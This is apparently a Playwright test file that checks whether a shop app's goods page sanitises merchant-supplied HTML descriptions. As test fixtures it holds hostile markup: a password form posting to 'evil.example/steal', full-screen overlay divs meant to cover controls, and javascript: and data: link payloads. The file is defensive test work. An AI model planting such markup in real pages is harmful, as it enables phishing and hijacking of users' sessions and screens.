// Server HTML on the goods page: a merchant's description cannot restyle the app, cover its
// controls, draw a form, or take the app's window away with a link.
import type { Page } from '@playwright/test'
import { test, expect, topPage, stackOf } from './fixtures'
import { SAMPLE_TOKEN } from './accounts-helpers'
import { SAMPLE_GOODS } from '../server/data/catalogue.ts'

type DoublesWindow = Window & {
  __platformDoubles?: { calls: Array<{ service: string; op: string; args: unknown }>; script(service: string, op: string, answer: unknown): void }
}

const GOODS_PAGE = 'bundle_c/goods_details/goods_details'
const DETAIL = '/api/goods/getGoodsDetail'
const OTHER = SAMPLE_GOODS.noSpecs

const HOSTILE = `<p id="merchant-text">Hand-made tea cup.</p>
<style>body{outline:12px solid rgb(255, 0, 0) !important} .goods-details__footer{display:none !important}</style>
<div id="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.6)">Sale!</div>
<div id="corner" style="position:absolute;top:-2000px;left:0;width:100vw;height:4000px;z-index:2147483647">x</div>
<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="pw"></label><button type="submit">Log in</button></form>`

const LINKS = `<p id="merchant-text">Hand-made tea cup.</p>
<p><a id="outside" href="https://news.example/tea">Read about tea</a></p>
<p><a id="inapp" href="/${GOODS_PAGE}?id=${OTHER}">Another cup</a></p>
<p><a id="script" href="javascript:document.title='owned'">Win</a></p>
<p><a id="data" href="data:text/html,<b>owned</b>">Prize</a></p>
<p style="height: 600px">Shipped from Singapore.</p>`

async function signedIn(page: Page): Promise<void> {
  await page.addInitScript((token) => {
    if (window !== window.top || sessionStorage.getItem('seeded')) return
    sessionStorage.setItem('seeded', '1')
    localStorage.setItem('zelvo:TOKEN', JSON.stringify({ v: 1, value: token, expire: Date.now() + 3600_000 }))
  }, SAMPLE_TOKEN)
}

const goods = (page: Page) => topPage(page).locator('.goods-details')
const content = (page: Page) => goods(page).locator('.goods-details__content')

/** What is drawn on top at the middle of the element: the element itself (or inside it)? */
async function onTop(page: Page, selector: string): Promise<boolean> {
  return page.locator(selector).first().evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && (hit === el || el.contains(hit))
  })
}

type Server = Parameters<Parameters<typeof test>[2]>[0]['server']

/** Opens the goods page with its description replaced by `html`, as the server would send it. */
async function openWithDescription(page: Page, server: Server, html: string): Promise<void> {
  // the outside-address service answers as scripted instead of opening a window
  await server.settings({ testDoubles: true })
  await signedIn(page)
  const record = ((await (await page.request.get(`${DETAIL}?goods_id=${SAMPLE_GOODS.specs}`)).json()) as { data: Record<string, unknown> }).data
  await server.script({ path: DETAIL, times: 1, reply: { code: 1, show: 0, msg: '', data: { ...record, content: html } } })
  await page.goto(`/#/${GOODS_PAGE}?id=${SAMPLE_GOODS.specs}`)
  await expect(content(page).locator('#merchant-text')).toHaveText('Hand-made tea cup.')
}

test('a description cannot restyle the page, cover the back button or the buy bar, or draw a form', async ({ page, server }) => {
  await openWithDescription(page, server, HOSTILE)
  const back = '.pf-page:visible .goods-details__back'
  const buy = '.pf-page:visible .goods-details__footer .goods-details__red'
  const bodyOutline = () => page.evaluate(() => getComputedStyle(document.body).outlineStyle)

  expect(await bodyOutline()).toBe('none')
  await expect(goods(page).locator('.goods-details__footer')).toBeVisible()
  await expect(content(page).locator('style, form, input, button, label')).toHaveCount(0)
  await expect(content(page)).toContainText('Password')
  // the merchant's own boxes stay, held inside the description
  await expect(content(page).locator('#cover')).toHaveText('Sale!')

  for (const at of ['top', 'description'] as const) {
    if (at === 'description') await content(page).scrollIntoViewIfNeeded()
    expect(await onTop(page, back), `back button, page at its ${at}`).toBe(true)
    expect(await onTop(page, buy), `buy button, page at its ${at}`).toBe(true)
    const box = (await content(page).boundingBox())!
    const cover = (await content(page).locator('#cover').boundingBox())!
    expect(cover.y, `the cover starts inside the description, page at its ${at}`).toBeGreaterThanOrEqual(box.y - 1)
  }
  // what the description positions is painted only inside its box
  const painted = await content(page).evaluate((el) => {
    const r = el.getBoundingClientRect()
    const above = document.elementFromPoint(r.left + r.width / 2, r.top - 4)
    return above ? !el.contains(above) : true
  })
  expect(painted).toBe(true)
  await goods(page).locator('.goods-details__red').click()
  await expect(topPage(page).locator('.spec-popup')).toBeVisible()
})

test('links in a description: outside pages open outside the app, app pages in the app, anything else nothing', async ({ page, server }) => {
  await openWithDescription(page, server, LINKS)
  await page.waitForFunction(() => !!(window as DoublesWindow).__platformDoubles)
  await page.evaluate(() => (window as DoublesWindow).__platformDoubles!.script('external', 'openURL', true))
  const address = page.url()
  const opened = () => page.evaluate(() => (window as DoublesWindow).__platformDoubles!.calls.filter((c) => c.service === 'external').map((c) => c.args))

  await content(page).locator('#outside').click()
  await expect.poll(opened).toEqual([{ url: 'https://news.example/tea' }])
  expect(page.url()).toBe(address)
  expect((await stackOf(page)).stack).toEqual([GOODS_PAGE])

  await content(page).locator('#script').click()
  await content(page).locator('#data').click()
  await page.waitForTimeout(300)
  expect(await page.title()).not.toBe('owned')
  expect(page.url()).toBe(address)
  expect(await opened()).toHaveLength(1)

  await content(page).locator('#inapp').click()
  await expect.poll(async () => (await stackOf(page)).stack).toEqual([GOODS_PAGE, GOODS_PAGE])
  await expect.poll(async () => (await server.requests(DETAIL)).at(-1)?.query.goods_id).toBe(String(OTHER))
  expect(page.url()).toContain(`id=${OTHER}`)
})
